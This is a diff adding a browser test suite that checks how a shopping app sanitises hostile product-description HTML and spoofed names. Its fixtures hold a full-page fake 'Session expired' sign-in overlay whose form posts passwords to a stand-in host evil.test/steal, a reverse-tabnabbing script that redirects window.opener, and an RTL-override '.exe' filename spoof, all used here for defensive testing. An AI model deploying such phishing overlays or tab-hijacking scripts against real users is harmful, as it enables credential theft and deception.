@@ -1,0 +1,237 @@
+// A product description written to pose as the app: a layer over the whole page, a sign-in form,
+// an image map and links whose pages reach back for the app's tab.
+import { afterAll, describe, expect, it } from 'vitest';
+import type { Page } from 'playwright-core';
+import { closeBrowser, languages, openApp, type Language, type OpenedApp } from './harness';
+
+afterAll(closeBrowser);
+
+const t = {
+  ar: { back: 'رجوع', details: 'تفاصيل المنتج', cart: 'سلتي', menu: 'القائمة' },
+  en: { back: 'Back', details: 'Product Details', cart: 'Cart', menu: 'Menu' },
+} as const;
+
+// A name that reverses what follows it, and one long word.
+const POSING_NAME = '\u202egnp.exe';
+const LONG_WORD = 'Supercalifragilisticexpialidocious'.repeat(3);
+
+const HOSTILE =
+  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Session expired. Tap to sign in again' +
+  '<form action="https://evil.test/steal"><input type="password" name="password" placeholder="Password">' +
+  '<select><option>one</option></select><textarea>notes</textarea><button>Sign in</button></form>' +
+  '<a href="https://evil.test/login">Sign in again</a></div>' +
+  '<img src="product-1.jpg" usemap="#m" width="300" height="120" alt="Map picture">' +
+  '<map name="m"><area shape="rect" coords="0,0,300,120" href="https://evil.test/area" alt="area"></map>' +
+  '<p>Real text</p>';
+
+// The page a description link opens: it tries to send the app's tab elsewhere.
+const REACHING_BACK =
+  '<!doctype html><title>Outside</title><p id="opener"></p><script>' +
+  "document.getElementById('opener').textContent = window.opener === null ? 'no opener' : 'has opener';" +
+  "try { window.opener.location = 'https://evil.test/took-over'; } catch (e) {}" +
+  '</script>';
+
+async function openDescribed(language: Language, description: string, realLinks = true): Promise<OpenedApp> {
+  const app = await openApp({
+    language,
+    storage: { init: 'true' },
+    path: '/?route=/main',
+    device: { realLinks },
+  });
+  const product = app.backend.state.seed.products.find((p: { id: unknown }) => Number(p.id) === 1);
+  product.longDescription = description;
+  await app.context.route('https://evil.test/**', (route) =>
+    route.fulfill({ status: 200, contentType: 'text/html', body: REACHING_BACK }),
+  );
+  await app.page.getByRole('button', { name: t[language].cart, exact: true }).waitFor();
+  await app.page.waitForFunction(() => window.__vornTest !== undefined);
+  await app.page.evaluate(() => window.__vornTest!.emitLink('https://vorn.ly/link?screen=/product&id=1'));
+  await app.page.getByRole('heading', { name: t[language].details }).waitFor();
+  return app;
+}
+
+/** Every navigation of the app's own tab from now on. */
+function watchNavigations(page: Page): string[] {
+  const seen: string[] = [];
+  page.on('framenavigated', (frame) => {
+    if (frame === page.mainFrame()) seen.push(frame.url());
+  });
+  return seen;
+}
+
+/** What the description box holds and whether anything in it draws outside it. */
+function inspectBox(page: Page) {
+  return page.getByText('Real text').evaluate((text) => {
+    const box = text.closest('[data-description]')!;
+    const outer = box.getBoundingClientRect();
+    const outside = [...box.querySelectorAll('*')].filter((el) => {
+      const r = el.getBoundingClientRect();
+      if (r.width === 0 && r.height === 0) return false;
+      return (
+        r.left < outer.left - 1 ||
+        r.right > outer.right + 1 ||
+        r.top < outer.top - 1 ||
+        r.bottom > outer.bottom + 1
+      );
+    });
+    return {
+      tags: [...box.querySelectorAll('*')].map((el) => el.tagName.toLowerCase()),
+      styled: box.querySelectorAll('[style]').length,
+      paintContained: getComputedStyle(box).contain.includes('paint'),
+      drawnOutside: outside.length,
+      wholePage: outer.width >= innerWidth && outer.height >= innerHeight,
+    };
+  });
+}
+
+describe('a description that poses as the app', () => {
+  it.each(languages)(
+    'keeps_its_text_inside_its_box_with_no_form_control_or_image_map_in_%s',
+    async (language) => {
+      const app = await openDescribed(language, HOSTILE);
+      try {
+        const { page } = app;
+        const box = await inspectBox(page);
+        expect(
+          box.tags.filter((tag) =>
+            ['form', 'input', 'select', 'textarea', 'button', 'map', 'area'].includes(tag),
+          ),
+        ).toEqual([]);
+        expect([box.styled, box.paintContained, box.drawnOutside, box.wholePage]).toEqual([
+          0,
+          true,
+          0,
+          false,
+        ]);
+        await page.getByText('Session expired. Tap to sign in again').waitFor();
+        // The back arrow is the app's own, not covered by anything of the description.
+        const back = page.getByRole('button', { name: t[language].back });
+        const covered = await back.evaluate((button) => {
+          const r = button.getBoundingClientRect();
+          const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
+          return hit === null || !button.contains(hit);
+        });
+        expect(covered).toBe(false);
+        await app.screenshot(`description_hostile_${language}`);
+      } finally {
+        await app.close();
+      }
+    },
+  );
+
+  it.each(languages)(
+    'opens_a_link_in_a_tab_that_cannot_reach_back_and_ignores_the_image_in_%s',
+    async (language) => {
+      const app = await openDescribed(language, HOSTILE);
+      try {
+        const { page, context } = app;
+        const at = page.url();
+        const navigations = watchNavigations(page);
+        const opened = context.waitForEvent('page');
+        await page.getByRole('link', { name: 'Sign in again' }).tap();
+        const outside = await opened;
+        await outside.getByText(/opener/).waitFor();
+        expect(await outside.getByText(/opener/).textContent()).toBe('no opener');
+        expect(await outside.evaluate(() => document.referrer)).toBe('');
+
+        // Where the image map's link lay, a tap does nothing.
+        await page.getByRole('img', { name: 'Map picture' }).tap();
+        await page.waitForTimeout(300);
+        expect(context.pages()).toHaveLength(2);
+        expect(navigations).toEqual([]);
+        expect(page.url()).toBe(at);
+      } finally {
+        await app.close();
+      }
+    },
+  );
+
+  it.each(languages)('leaves_a_link_unopened_when_the_browser_refuses_a_new_tab_in_%s', async (language) => {
+    const app = await openDescribed(language, HOSTILE);
+    try {
+      const { page, context } = app;
+      const at = page.url();
+      const navigations = watchNavigations(page);
+      await page.evaluate(() => {
+        window.open = () => null;
+      });
+      await page.getByRole('link', { name: 'Sign in again' }).tap();
+      await page.waitForTimeout(300);
+      expect([context.pages().length, navigations, page.url()]).toEqual([1, [], at]);
+    } finally {
+      await app.close();
+    }
+  });
+});
+
+describe('the sanitiser', () => {
+  const loadedCleaner = (page: Page) =>
+    page.evaluate(() =>
+      performance.getEntriesByType('resource').some((entry) => /description_clean/.test(entry.name)),
+    );
+
+  it.each(languages)('is_loaded_for_markup_only_and_plain_text_shows_as_typed_in_%s', async (language) => {
+    const app = await openDescribed(language, 'Fresh milk, 2 litres. Keep cold.', false);
+    try {
+      await app.page.getByText('Fresh milk, 2 litres. Keep cold.').waitFor();
+      expect(await loadedCleaner(app.page)).toBe(false);
+    } finally {
+      await app.close();
+    }
+    const marked = await openDescribed(language, '<p><b>Fresh</b> milk</p><p>Real text</p>', false);
+    try {
+      await marked.page.getByText('Real text').waitFor();
+      expect(await marked.page.getByText('Fresh', { exact: true }).evaluate((el) => el.tagName)).toBe('B');
+      expect(await loadedCleaner(marked.page)).toBe(true);
+    } finally {
+      await marked.close();
+    }
+  });
+});
+
+describe('names from the back end', () => {
+  /** Whether the text sits in an isolate of its own and stays inside the screen's width. */
+  const laidOut = (page: Page, text: string) =>
+    page.evaluate((wanted) => {
+      const bdi = [...document.querySelectorAll('bdi')].find((el) => el.textContent?.includes(wanted));
+      const holder = bdi?.parentElement;
+      if (!bdi || !holder) return { isolated: false, inside: false };
+      const r = holder.getBoundingClientRect();
+      return {
+        isolated: true,
+        inside: r.left >= 0 && r.right <= innerWidth + 0.5 && holder.scrollWidth <= holder.clientWidth + 1,
+      };
+    }, text);
+
+  it.each(languages)('are_isolated_and_wrap_in_the_product_title_and_the_drawer_in_%s', async (language) => {
+    const app = await openApp({ language, storage: { init: 'true' }, path: '/?route=/main' });
+    try {
+      const { page, backend } = app;
+      const name = `${POSING_NAME} ${LONG_WORD}`;
+      const product = backend.state.seed.products.find((p: { id: unknown }) => Number(p.id) === 1);
+      Object.assign(product, { name, nameEn: name, nameAr: name });
+      backend.state.seed.customers.find((c: { id: unknown }) => Number(c.id) === 1).name = name;
+      await page.evaluate(
+        (token) => localStorage.setItem('CapacitorStorage.Token', token),
+        backend.tokenFor(1),
+      );
+      await page.reload();
+      await page.getByRole('button', { name: t[language].menu, exact: true }).tap();
+      await page.locator('[data-drawer-state="open"]').waitFor();
+      await page.getByText(LONG_WORD).first().waitFor();
+      expect(await laidOut(page, LONG_WORD)).toEqual({ isolated: true, inside: true });
+
+      await page.evaluate(() => window.__vornTest!.emitLink('https://vorn.ly/link?screen=/product&id=1'));
+      await page.getByRole('heading', { name: t[language].details }).waitFor();
+      const title = await page.getByRole('heading', { level: 1 }).evaluate((h1) => ({
+        isolated: h1.querySelector('bdi') !== null,
+        inside: h1.getBoundingClientRect().right <= innerWidth + 0.5 && h1.getBoundingClientRect().left >= 0,
+        wraps: h1.scrollWidth <= h1.clientWidth + 1,
+      }));
+      expect(title).toEqual({ isolated: true, inside: true, wraps: true });
+      await app.screenshot(`names_isolated_${language}`);
+    } finally {
+      await app.close();
+    }
+  });
+});
